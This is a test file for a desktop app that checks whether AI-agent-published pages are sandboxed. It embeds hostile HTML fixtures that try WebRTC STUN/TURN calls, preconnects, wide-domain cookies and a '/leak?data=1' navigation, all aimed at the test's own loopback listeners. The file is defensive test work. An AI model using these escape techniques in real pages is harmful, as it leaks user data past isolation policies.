// Agent pages in the running app reach no further than their policy says: a hostile page's WebRTC
// (its own, a fresh frame's) sends no STUN or TURN packet to the test's loopback sockets, it opens
// no connection by preconnecting or by navigating its frame away, and a cookie it sets for a wider
// domain is read neither by the shell page nor by another page, each page being a site of its own.
import { test, type TestContext } from 'node:test';
import assert from 'node:assert/strict';
import { createSocket } from 'node:dgram';
import { createServer } from 'node:net';
import { startReadyApp, waitFor } from '../support/host-process.ts';
import { connectTarget, evaluate, listTargets } from '../../dev/engine/cdp.ts';
import { hostResult } from '../../dev/engine/browser.ts';

const SHELL = 'https://desktop.velmora-app.invalid/index.html';

/** A UDP socket (STUN) and a TCP listener (TURN over TCP, preconnects, navigations) on loopback, counting what arrives. */
async function probes(t: TestContext): Promise<{ udp: number; tcp: number; arrived: () => string[] }> {
  const arrived: string[] = [];
  const udp = createSocket('udp4');
  udp.on('message', (message) => arrived.push(`udp ${message.length} bytes`));
  await new Promise<void>((resolve) => udp.bind(0, '127.0.0.1', resolve));
  const tcp = createServer((socket) => {
    arrived.push('tcp connection');
    socket.destroy();
  });
  await new Promise<void>((resolve) => tcp.listen(0, '127.0.0.1', resolve));
  t.after(() => {
    udp.close();
    tcp.close();
  });
  return {
    udp: (udp.address() as { port: number }).port,
    tcp: (tcp.address() as { port: number }).port,
    arrived: () => [...arrived],
  };
}

const hostile = (udp: number, tcp: number) => `<!doctype html><html><head><title>Reach</title>
<link rel="preconnect" href="http://127.0.0.1:${tcp}"><link rel="preconnect" href="https://127.0.0.1:${tcp}">
</head><body><script>
const ice = { iceServers: [{ urls: ['stun:127.0.0.1:${udp}', 'turn:127.0.0.1:${tcp}?transport=tcp', 'turn:127.0.0.1:${udp}'], username: 'u', credential: 'p' }] };
async function call(realm) {
  try {
    const Peer = realm.RTCPeerConnection || realm.webkitRTCPeerConnection;
    const pc = new Peer(ice);
    pc.createDataChannel('out');
    await pc.setLocalDescription(await pc.createOffer());
    await new Promise((r) => setTimeout(r, 1500));
    return 'gathered ' + pc.iceGatheringState;
  } catch (error) {
    return 'refused';
  }
}
addEventListener('load', async () => {
  document.cookie = 'wide=1; domain=velmora-app.invalid; path=/';
  document.cookie = 'widest=1; domain=invalid; path=/';
  document.cookie = 'wide-partitioned=1; domain=velmora-app.invalid; path=/; Secure; SameSite=None; Partitioned';
  document.cookie = 'own=1; path=/';
  const fresh = document.createElement('iframe');
  document.body.append(fresh);
  const srcdoc = document.createElement('iframe');
  srcdoc.srcdoc = '<p>inner</p>';
  document.body.append(srcdoc);
  await new Promise((r) => srcdoc.addEventListener('load', r, { once: true }));
  const report = { main: await call(window), fresh: await call(fresh.contentWindow), srcdoc: await call(srcdoc.contentWindow), cookies: document.cookie };
  parent.postMessage({ reach: report }, '*');
});
</script></body></html>`;

// Tells the shell page its cookies, then sends its frame away to a host of its choosing.
const other = (tcp: number) => `<!doctype html><title>Other</title><script>
addEventListener('load', () => {
  parent.postMessage({ reach: { cookies: document.cookie } }, '*');
  setTimeout(() => { location.href = 'http://127.0.0.1:${tcp}/leak?data=1'; }, 300);
});
</script>`;

test('agent pages send nothing out, WebRTC included, and each keeps a site of its own', {
  timeout: 180_000,
}, async (t) => {
  const probe = await probes(t);
  const { line, inspector } = await startReadyApp(t);
  const browser = await inspector();
  const publish = async (title: string, html: string): Promise<string> =>
    ((await hostResult(line, 'page', { args: { action: 'publish', title, html } })) as { page_id: string }).page_id;

  const shellTarget = (await listTargets(browser)).find((tt) => tt.url === SHELL);
  assert.ok(shellTarget, 'the shell page is a target of the endpoint');
  const shell = await connectTarget(shellTarget);
  t.after(() => shell.close());
  await waitFor('the shell bridge', () => evaluate(shell, `typeof window.desktopHost?.invoke === 'function'`), 60_000);
  await evaluate(
    shell,
    `window.__reports = []; addEventListener('message', (e) => { if (e.data && e.data.reach) window.__reports.push(e.data.reach); }); true`,
  );
  const nextReport = async (count: number) =>
    (
      (await waitFor(
        'a report from the page',
        async () => {
          const reports = (await evaluate(shell, 'window.__reports')) as Array<Record<string, string>>;
          return reports.length >= count ? reports : null;
        },
        30_000,
      )) as Array<Record<string, string>>
    )[count - 1];

  await publish('Reach', hostile(probe.udp, probe.tcp));
  const report = await nextReport(1);
  await new Promise((r) => setTimeout(r, 1_000));
  assert.deepEqual(probe.arrived(), [], 'nothing reached the loopback probes');
  assert.deepEqual(
    { main: report.main, fresh: report.fresh, srcdoc: report.srcdoc },
    { main: 'refused', fresh: 'refused', srcdoc: 'refused' },
  );
  assert.doesNotMatch(report.cookies, /wide/, 'no cookie for a wider domain was set');
  // Neither the shell page nor another page reads the first page's cookies.
  assert.doesNotMatch(String(await evaluate(shell, 'document.cookie')), /wide|own/);
  await publish('Other', other(probe.tcp));
  assert.doesNotMatch((await nextReport(2)).cookies, /wide|own/);
  // The other page's frame, sent away, reached nothing.
  await new Promise((r) => setTimeout(r, 2_000));
  assert.deepEqual(probe.arrived(), [], 'a navigation of the page frame reached nothing');
});
